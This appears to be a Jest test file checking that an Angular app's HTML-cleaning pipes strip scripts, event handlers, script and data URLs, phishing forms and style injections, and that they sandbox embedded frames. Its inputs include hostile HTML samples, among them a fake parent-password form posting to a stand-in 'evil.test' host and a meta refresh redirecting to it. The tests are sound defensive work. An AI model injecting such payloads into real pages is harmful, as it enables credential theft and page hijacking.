/*
 * Checks what the text pipes and the two HTML cleaners let through. Several tables run the same
 * input through both cleaners, which share their rules except for frames: only `cleanTrustedHtml`
 * keeps those. Results are compared as strings where the exact output matters, and parsed again
 * where elements and attributes count. The last two tests ask Angular's sanitizer whether it
 * accepts what the pipes return.
 */
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import {
  CleanHtmlPipe,
  CopyrightPipe,
  SafeHtmlPipe,
  TexttrimPipe,
  cleanHtml,
  cleanTrustedHtml,
  FRAME_SANDBOX,
} from './text-pipes';
import { SERVER_LINK_ATTRIBUTE } from './server-link-attribute';

describe('text pipes', () => {
  // `replace()` with a text pattern stops after one match, so the second row keeps its last sign.
  // The blank behind the removed sign stays.
  it.each([
    ['© Jean Dupont', ' Jean Dupont'],
    ['Photo © AFP ©', 'Photo  AFP ©'],
    ['Jean Dupont', 'Jean Dupont'],
    [42, '42'],
  ])('copyright turns %j into %j', (input, output) => {
    expect(new CopyrightPipe().transform(input)).toBe(output);
  });

  it.each([
    ['trusted', cleanTrustedHtml],
    ['cleaned', cleanHtml],
  ])('%s HTML hands text without a tag back as it is, and it makes no element', (_, clean) => {
    // No "<" in any of these, so they return before a purifier is built. The escaped script tag
    // stays escaped and parses to characters, not to an element.
    for (const text of ['Wasser & Eis', 'a > b', '&lt;script&gt;alert(1)&lt;/script&gt;']) {
      expect(clean(text)).toBe(text);
      const box = document.createElement('div');
      box.innerHTML = clean(text);
      expect(box.children).toHaveLength(0);
    }
  });

  it('texttrim appends the ellipsis however short the text', () => {
    expect(new TexttrimPipe().transform('a')).toBe('a ...');
    expect(new TexttrimPipe().transform(12)).toBe('12 ...');
  });

  it('keeps video frames but strips scripts, handlers and script addresses', () => {
    const html =
      '<p onclick="steal()">Hallo</p><iframe src="https://video.example/embed/1" allowfullscreen></iframe>' +
      '<script>steal()</script><a href="javascript:steal()">x</a><iframe src="javascript:steal()"></iframe>';
    const cleaned = cleanTrustedHtml(html);
    // Serialising gives the bare `allowfullscreen` an empty value, and the hook that runs after
    // attribute cleaning adds `sandbox`, then `loading`. Swapping those two steps would break this
    // exact match.
    expect(cleaned).toContain(
      `<iframe src="https://video.example/embed/1" allowfullscreen="" sandbox="${FRAME_SANDBOX}" loading="lazy"></iframe>`,
    );
    expect(cleaned).not.toMatch(/<script|onclick|steal|javascript/);
    expect(cleaned).toContain('<p>Hallo</p>');
  });

  // A title that posted a fake password form and hid the app's header and menu.
  const HOSTILE =
    '<form action="https://evil.test/steal" method="post"><label>Mot de passe parent</label>' +
    '<input type="password" name="p"><select><option>a</option></select><textarea>t</textarea>' +
    '<button formaction="https://evil.test/x">Valider</button></form>' +
    '<style>ion-header, app-bottom-menu { display: none !important }</style>' +
    '<link rel="stylesheet" href="https://evil.test/app.css"><meta http-equiv="refresh" content="0;url=https://evil.test">' +
    '<base href="https://evil.test/"><svg><style>*{display:none}</style></svg><p>Titel</p>';

  it.each([
    ['trusted', cleanTrustedHtml],
    ['cleaned', cleanHtml],
  ])('%s HTML loses form controls, styles, links to style sheets, meta and base', (_, clean) => {
    const cleaned = clean(HOSTILE);
    expect(cleaned).not.toMatch(
      /<(form|input|select|option|textarea|button|style|link|meta|base)\b/,
    );
    // The style rules must go together with their elements, or their text would show up on the
    // page.
    expect(cleaned).not.toMatch(/evil|display/);
    expect(cleaned).toContain('<p>Titel</p>');
    // The form loses its tag but not its content, so the words of its label remain.
    expect(cleaned).toContain('Mot de passe parent');
  });

  // `frameSource` decides each row: the address starting with "//" gains "https:", while the
  // script, data and relative addresses match neither http nor https, give null and drop the
  // frame.
  it.each([
    ['https://player.example/e/1', 'https://player.example/e/1'],
    ['//player.example/e/2', 'https://player.example/e/2'],
    ['http://player.example/e/3', 'http://player.example/e/3'],
    ['javascript:steal()', null],
    ['data:text/html,<script>steal()</script>', null],
    ['/relative/frame', null],
  ])('a frame from %s is kept as %s in trusted HTML and never in cleaned HTML', (src, kept) => {
    const html = `<p>Video</p><iframe src="${src}" allowfullscreen></iframe>`;
    // `getAttribute` returns the address as written; the `src` property would resolve it against
    // the document.
    const frames = (cleaned: string) =>
      [...new DOMParser().parseFromString(cleaned, 'text/html').querySelectorAll('iframe')].map(
        (frame) => frame.getAttribute('src'),
      );
    expect(frames(cleanTrustedHtml(html))).toEqual(kept === null ? [] : [kept]);
    expect(frames(cleanHtml(html))).toEqual([]);
    expect(cleanHtml(html)).toBe('<p>Video</p>');
  });

  it.each([
    ['trusted', cleanTrustedHtml],
    ['cleaned', cleanHtml],
  ])('%s HTML marks every link so the app can open it outside', (_, clean) => {
    const doc = new DOMParser().parseFromString(
      clean(
        '<a href="https://web.test">a</a> <svg><a href="https://web.test/svg">b</a></svg>' +
          '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://web.test/map"></map>' +
          '<img usemap="#m" src="https://web.test/i.png">',
      ),
      'text/html',
    );
    const links = [...doc.querySelectorAll('a, area')];
    // The link inside the svg has the same `localName` as the HTML one, so one set of names marks
    // both.
    expect(links.map((link) => link.localName)).toEqual(['a', 'a', 'area']);
    expect(links.every((link) => link.hasAttribute(SERVER_LINK_ATTRIBUTE))).toBe(true);
  });

  it('keeps no permission a server frame asks for, whatever sandbox it brings', () => {
    const doc = new DOMParser().parseFromString(
      cleanTrustedHtml(
        '<iframe src="https://v.example/e" allow="geolocation *; camera *" ' +
          'sandbox="allow-top-navigation allow-scripts" allowfullscreen></iframe>',
      ),
      'text/html',
    );
    const frame = doc.querySelector('iframe')!;
    expect(frame.hasAttribute('allow')).toBe(false);
    // The frame's own value is overwritten, not merged, so its `allow-top-navigation` is gone.
    expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
    // Guards the constant itself: the line above would still pass if one of these permissions were
    // added to it.
    expect(FRAME_SANDBOX).not.toMatch(/top-navigation|forms|modals|downloads/);
    expect(frame.hasAttribute('allowfullscreen')).toBe(true);
  });

  it.each([
    ['trusted', cleanTrustedHtml],
    ['cleaned', cleanHtml],
  ])(
    '%s HTML keeps plain paragraphs and emphasis as they are, and cleans anything more',
    (_, clean) => {
      // Upper case, a self-closing break, a blank before ">" and an unclosed paragraph all match
      // `PLAIN_TAGS`, so the string returns untouched. A purifier would write it anew, with
      // lower-case tags and the last paragraph closed.
      const plain =
        '<p>Das <b>Eis</b> schmilzt,<br/> und <STRONG>das</STRONG> <i>Meer</i> <em>steigt</em>.</p ><p>';
      expect(clean(plain)).toBe(plain);
      // Each input still has a "<" once the plain tags are taken out, so it goes through a
      // purifier: an attribute, another element, a comment or an unfinished tag is enough.
      for (const [dirty, kept] of [
        ['<p onclick="steal()">Eis</p>', '<p>Eis</p>'],
        ['<b>Eis<img src="x" onerror="steal()"></b>', '<b>Eis<img src="x"></b>'],
        ['<p>Eis</p><script>steal()</script>', '<p>Eis</p>'],
        ['<p>Eis</p><!--<b>--><style>*{}</style>', '<p>Eis</p>'],
        ['<b>Eis</b><b', '<b>Eis</b>'],
      ]) {
        expect(clean(dirty!)).toBe(kept);
      }
    },
  );

  it('hands the cleaned HTML to the template as trusted', () => {
    // The pipe calls `inject()` while it is constructed, so it needs an injection context.
    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
    const sanitizer = TestBed.inject(DomSanitizer);
    const trusted = pipe.transform('<iframe src="https://v.example/e"></iframe>');
    // A value marked as trusted comes back as it is; from a plain string Angular's sanitizer would
    // remove the frame.
    expect(sanitizer.sanitize(1, trusted)).toContain('<iframe');
  });

  it('hands cleaned HTML without frames to the template as trusted', () => {
    const pipe = TestBed.runInInjectionContext(() => new CleanHtmlPipe());
    const sanitizer = TestBed.inject(DomSanitizer);
    const trusted = pipe.transform(
      '<b style="color: red">Fett</b><iframe src="https://v.example/e"></iframe>',
    );
    // The style attribute shows that Angular's own cleaning was bypassed, as it would drop it; the
    // frame was already removed by `cleanHtml`.
    expect(sanitizer.sanitize(1, trusted)).toBe('<b style="color: red">Fett</b>');
  });
});
